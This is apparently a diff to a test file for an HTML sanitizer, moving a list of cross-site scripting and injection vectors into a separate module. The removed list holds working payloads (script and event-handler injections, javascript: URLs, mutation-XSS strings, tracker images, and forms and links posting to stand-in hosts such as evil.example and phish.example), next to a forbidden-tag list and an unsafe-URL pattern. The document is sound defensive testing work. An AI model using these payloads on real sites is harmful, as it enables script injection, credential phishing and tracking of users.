@@ -9,50 +9,10 @@ import { isPdfOnFileServer } from '@/common/device';
 import { framedPage, sanitizedParts, sanitizeHtml } from '@/common/sanitize';
 import { mountApp, ok, signIn, trayItem, unmountApp, withStandIns, type MountedApp } from '@/test/harness';
 import { count, failure, runs, writeTally } from './tally';
+import { VECTORS } from './vectors';
 
 const SERVERS = ['https://test.invalid/trade', 'https://test.invalid/webresource/', 'https://test.invalid'];
 
-/** What an attacker puts into a text the platform's editor lets through. */
-export const VECTORS = [
-  '<script>window.__xss=1</script>',
-  '<img src=x onerror="window.__xss=1">',
-  '<img src="x" onload=window.__xss=1>',
-  '<IMG SRC="jav&#x09;ascript:window.__xss=1">',
-  '<img src="javascript:window.__xss=1">',
-  '<img src="https://tracker.example/p.gif">',
-  '<img src="//tracker.example/p.gif">',
-  '<img srcset="https://tracker.example/p.gif 1x">',
-  '<svg onload="window.__xss=1"><circle r="9"/></svg>',
-  '<svg><script>window.__xss=1</script></svg>',
-  '<svg><a xlink:href="javascript:window.__xss=1"><text>x</text></a></svg>',
-  '<svg><animate onbegin="window.__xss=1" attributeName="x"/></svg>',
-  '<math><mtext><table><mglyph><style><img src=x onerror=window.__xss=1>',
-  '<math href="javascript:window.__xss=1">x</math>',
-  '<a href="javascript:window.__xss=1">点此</a>',
-  '<a href="https://phish.example/login">登录</a>',
-  '<a href="data:text/html,<script>window.__xss=1</script>">x</a>',
-  '<base href="https://evil.example/">',
-  '<form action="https://evil.example/"><input name="password"><button>提交</button></form>',
-  '<button formaction="javascript:window.__xss=1">x</button>',
-  '<style>*{display:none}</style>',
-  '<div style="position:fixed;inset:0;background:#fff;z-index:9999">请重新登录</div>',
-  '<p style="background:url(https://tracker.example/bg.png)">x</p>',
-  '<link rel="stylesheet" href="https://evil.example/x.css">',
-  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
-  '<iframe src="https://evil.example/"></iframe>',
-  '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>',
-  '<object data="https://evil.example/x.swf"></object>',
-  '<embed src="https://evil.example/x.swf">',
-  '<details open ontoggle="window.__xss=1">x</details>',
-  '<body onload="window.__xss=1">',
-  '<table background="https://tracker.example/t.png"><tr><td>x</td></tr></table>',
-  '<img src=x:alert(1) onerror=eval(src)>',
-  '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">',
-  '<template><script>window.__xss=1</script></template>',
-  '<div id="amtdetail"><img src=x onerror=window.__xss=1></div>',
-  '<<script>script>window.__xss=1<</script>/script>',
-  '<p>正常的<b>说明</b></p>',
-];
 
 const FORBIDDEN_TAGS = 'script, style, iframe, frame, object, embed, svg, math, base, form, input, button, link, meta, a, template, noscript, textarea, select';
 const UNSAFE_URL = /^\s*(?:javascript|vbscript|data:text)/i;
